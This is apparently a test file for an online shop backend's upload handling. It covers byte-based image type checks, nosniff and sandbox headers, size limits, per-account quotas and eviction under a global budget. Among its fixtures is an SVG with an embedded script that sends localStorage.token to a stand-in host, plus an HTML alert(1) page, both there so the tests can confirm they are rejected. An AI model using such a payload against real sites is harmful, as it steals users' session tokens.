import { field, testServer, type TestServer } from '../test/helpers';
import { DEMO_USER, NEW_USER } from './seed';
import { seedId } from './seed/ids';
import { createState } from './state';
import {
  ACCOUNT_FULL,
  ACCOUNT_UPLOADS_BYTES,
  MAX_PICTURE_BYTES,
  storePicture,
  uploadedBytes,
  UPLOADS_CAP_BYTES,
} from './uploads';

const PNG = Buffer.from('89504e470d0a1a0a0000000d4948445200000001', 'hex');
const JPEG = Buffer.from('ffd8ffe000104a46494600010100000100010000', 'hex');
const WEBP = Buffer.concat([Buffer.from('RIFF'), Buffer.from([0x24, 0, 0, 0]), Buffer.from('WEBPVP8 ')]);
const SVG = Buffer.from(
  '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x.example/?t="+localStorage.token)</script></svg>',
);

/** A multipart form: text fields, then one file part. */
function form(fields: Record<string, string>, file: { name: string; data: Buffer; filename: string; type: string }) {
  const boundary = 'limite123';
  const payload = Buffer.concat([
    ...Object.entries(fields).map(([name, value]) =>
      Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="${name}"\r\n\r\n${value}\r\n`),
    ),
    Buffer.from(
      `--${boundary}\r\nContent-Disposition: form-data; name="${file.name}"; filename="${file.filename}"\r\n` +
        `Content-Type: ${file.type}\r\n\r\n`,
    ),
    file.data,
    Buffer.from(`\r\n--${boundary}--\r\n`),
  ]);
  return { payload, headers: { 'content-type': `multipart/form-data; boundary=${boundary}` } };
}

const photoForm = (data: Buffer, filename: string, type: string) =>
  form({}, { name: 'profileImage', data, filename, type });

const upload = (server: TestServer, token: string, data: Buffer, filename = 'yo.png', type = 'image/png') =>
  server.call('PUT', '/api/auth/update-profile-image', { token, ...photoForm(data, filename, type) });

const pathOf = (body: unknown) => new URL(field<string>(body, 'profileImage')).pathname;

async function register(server: TestServer, email: string): Promise<string> {
  const reply = await server.call('POST', '/api/auth/register', {
    body: { email, password: 'Secreta123', fullname: 'Ana López' },
  });
  return field<string>(reply.body, 'token');
}

describe('profile photo uploads', () => {
  it.each([
    ['an SVG named and declared as PNG', SVG, 'yo.png', 'image/png'],
    ['an HTML page declared as JPEG', Buffer.from('<!doctype html><script>alert(1)</script>'), 'yo.jpg', 'image/jpeg'],
    ['a GIF', Buffer.from('GIF89a\x01\x00\x01\x00'), 'yo.gif', 'image/gif'],
    ['a RIFF that is not WebP (a WAV)', Buffer.from('RIFF\x24\x00\x00\x00WAVEfmt '), 'yo.webp', 'image/webp'],
  ])('refuses %s, judged by its bytes', async (_name, data, filename, type) => {
    const server = await testServer();
    const token = await server.signIn(DEMO_USER.email, DEMO_USER.password);
    const reply = await upload(server, token, data, filename, type);
    expect([reply.status, reply.body]).toEqual([415, { message: 'El archivo debe ser una imagen JPEG, PNG o WebP' }]);
    expect(field((await server.call('GET', '/api/auth', { token })).body, 'user', 'profileImage')).not.toMatch(
      /uploads/,
    );
  });

  it.each([
    ['a PNG named .svg and declared as text', PNG, 'yo.svg', 'text/plain', 'image/png'],
    ['a JPEG declared as SVG', JPEG, 'yo.jpg', 'image/svg+xml', 'image/jpeg'],
    ['a WebP with no declared type', WEBP, 'yo', 'application/octet-stream', 'image/webp'],
  ])(
    'keeps %s and serves it as what its bytes are, sniff-proof and sandboxed',
    async (_n, data, name, type, served) => {
      const server = await testServer();
      const token = await server.signIn(DEMO_USER.email, DEMO_USER.password);
      const reply = await upload(server, token, data, name, type);
      expect(reply.status).toBe(200);
      const photo = await server.call('GET', pathOf(reply.body));
      expect(photo.raw.equals(data)).toBe(true);
      expect(photo.headers).toMatchObject({
        'content-type': served,
        'x-content-type-options': 'nosniff',
        'content-security-policy': 'sandbox',
      });
    },
  );

  it('refuses a picture over 5 MB', async () => {
    const server = await testServer();
    const token = await server.signIn(DEMO_USER.email, DEMO_USER.password);
    const big = Buffer.concat([PNG, Buffer.alloc(MAX_PICTURE_BYTES)]);
    const reply = await upload(server, token, big);
    expect([reply.status, reply.body]).toEqual([413, { message: 'El archivo es demasiado grande' }]);
  });

  it('keeps one photo per user, freeing the one replaced and the one of a deleted account', async () => {
    const server = await testServer();
    const token = await server.signIn(DEMO_USER.email, DEMO_USER.password);
    const first = pathOf((await upload(server, token, PNG)).body);
    const second = pathOf((await upload(server, token, JPEG)).body);
    expect([(await server.call('GET', first)).status, (await server.call('GET', second)).status]).toEqual([404, 200]);

    expect((await server.call('DELETE', '/api/clients', { token })).status).toBe(200);
    expect((await server.call('GET', second)).status).toBe(404);
  });

  it("gives each account its own 10 MB for its photo, tickets and payment proofs, refusing only that account's uploads", async () => {
    const server = await testServer();
    const demo = await server.signIn(DEMO_USER.email, DEMO_USER.password);
    const big = Buffer.concat([PNG, Buffer.alloc(MAX_PICTURE_BYTES - PNG.length - 1024)]);
    const file = (name: string, data: Buffer) => ({ name, data, filename: 'foto.png', type: 'image/png' });
    const ticket = (token: string, data: Buffer) =>
      server.call('POST', '/api/tickets', {
        token,
        ...form({ subject: 'Pedido', message: 'No llegó' }, file('photo', data)),
      });
    const pending = await server.call('GET', '/api/orders/pendient/payments', { token: demo });
    const transfer = field<{ _id: string; type: number }[]>(pending.body, 'orders').find((order) => order.type === 2);
    const proof = (data: Buffer) =>
      server.call('POST', `/api/payments/${transfer?._id ?? ''}`, {
        token: demo,
        ...form({ amount: '1', reference: '889123' }, file('image', data)),
      });

    expect([(await ticket(demo, big)).status, (await proof(big)).status]).toEqual([201, 201]);
    const room = ACCOUNT_UPLOADS_BYTES - 2 * big.length;
    const over = Buffer.concat([PNG, Buffer.alloc(room)]);
    const refused = [await upload(server, demo, over), await ticket(demo, over), await proof(over)];
    expect(refused.map((reply) => [reply.status, reply.body])).toEqual(Array(3).fill([507, { message: ACCOUNT_FULL }]));
    // What is left of the share still takes a smaller picture; another account has its own share.
    expect((await upload(server, demo, Buffer.concat([PNG, Buffer.alloc(room - PNG.length)]))).status).toBe(200);
    const other = await server.signIn(NEW_USER.email, NEW_USER.password);
    expect([(await upload(server, other, big)).status, (await ticket(other, big)).status]).toEqual([200, 201]);
  });

  it('lets four fresh accounts fill their shares with ticket photos and still takes another shopper’s proof', async () => {
    const server = await testServer();
    const photo = Buffer.concat([PNG, Buffer.alloc(4.9 * 1024 * 1024 - PNG.length)]);
    const ticket = (token: string, data: Buffer) =>
      server.call('POST', '/api/tickets', {
        token,
        ...form(
          { subject: 'Pedido', message: 'No llegó' },
          { name: 'photo', data, filename: 'foto.png', type: 'image/png' },
        ),
      });
    const tokens = [];
    for (let i = 0; i < 4; i += 1) tokens.push(await register(server, `nueva${i}@correo.mx`));
    const statuses = [];
    for (const token of tokens) statuses.push((await ticket(token, photo)).status, (await ticket(token, photo)).status);
    expect(statuses).toEqual(Array(8).fill(201));

    const demo = await server.signIn(DEMO_USER.email, DEMO_USER.password);
    const pending = await server.call('GET', '/api/orders/pendient/payments', { token: demo });
    const transfer = field<{ _id: string; type: number }[]>(pending.body, 'orders').find((order) => order.type === 2);
    const proof = await server.call('POST', `/api/payments/${transfer?._id ?? ''}`, {
      token: demo,
      ...form(
        { amount: '1', reference: '889123' },
        {
          name: 'image',
          data: Buffer.concat([PNG, Buffer.alloc(1024 * 1024)]),
          filename: 'pago.png',
          type: 'image/png',
        },
      ),
    });
    expect(proof.status).toBe(201);
    // Each of them is still held to its own share.
    const third = await ticket(tokens[0] as string, photo);
    expect([third.status, third.body]).toEqual([507, { message: ACCOUNT_FULL }]);
    // Nobody's upload was dropped for it.
    for (const token of tokens) {
      const me = field<string>((await server.call('GET', '/api/auth', { token })).body, 'user', 'id');
      const mine = await server.call('GET', `/api/tickets/my-tickets-clients/${me}`, { token });
      for (const entry of field<{ image: string }[]>(mine.body, 'tickets')) {
        expect((await server.call('GET', new URL(entry.image).pathname)).status).toBe(200);
      }
    }
  });
});

const DEMO_USER_ID = seedId('user', 1);

describe('the whole upload budget', () => {
  const MB = 1024 * 1024;
  // One buffer for every upload: only sizes are counted, and the test stays small.
  const share = Buffer.alloc(ACCOUNT_UPLOADS_BYTES / 2);
  const picture = (data: Buffer) => ({ mimetype: 'image/png', data });

  it('holds ten full shares, then makes room from the heaviest account’s oldest uploads', () => {
    const state = createState();
    const seedBytes = uploadedBytes(state);
    const demo = state.users.get(DEMO_USER_ID);
    if (!demo) throw new Error('no demo user');
    const paths: [string, string][] = [];
    const store = (owner: string, data: Buffer) => {
      const path = storePicture(state, owner, picture(data));
      paths.push([owner, path]);
      return path;
    };
    // The oldest account holds less than a full share; the demo user (a photo, then a ticket's) and eight others hold theirs.
    store('ligera', Buffer.alloc(6 * MB));
    demo.profileImage = store(DEMO_USER_ID, Buffer.alloc(3 * MB));
    store(DEMO_USER_ID, Buffer.alloc(7 * MB));
    for (let i = 1; i <= 8; i += 1) for (const half of [share, share]) store(`llena${i}`, half);
    expect(uploadedBytes(state) - seedBytes).toBe(96 * MB);

    store('otra', Buffer.alloc(5 * MB));
    // The first of the heaviest loses its oldest upload, and nobody anything else; the photo goes back to the default.
    const gone = paths.filter(([, path]) => !state.uploads.has(path.split('/').pop() ?? ''));
    expect(gone).toEqual([[DEMO_USER_ID, expect.stringMatching(/^\/media\/uploads\//)]]);
    expect([demo.profileImage, uploadedBytes(state, DEMO_USER_ID)]).toEqual(['', 7 * MB]);
    expect(uploadedBytes(state) - seedBytes).toBe(98 * MB);
    expect(uploadedBytes(state)).toBeLessThanOrEqual(UPLOADS_CAP_BYTES);
  });
});
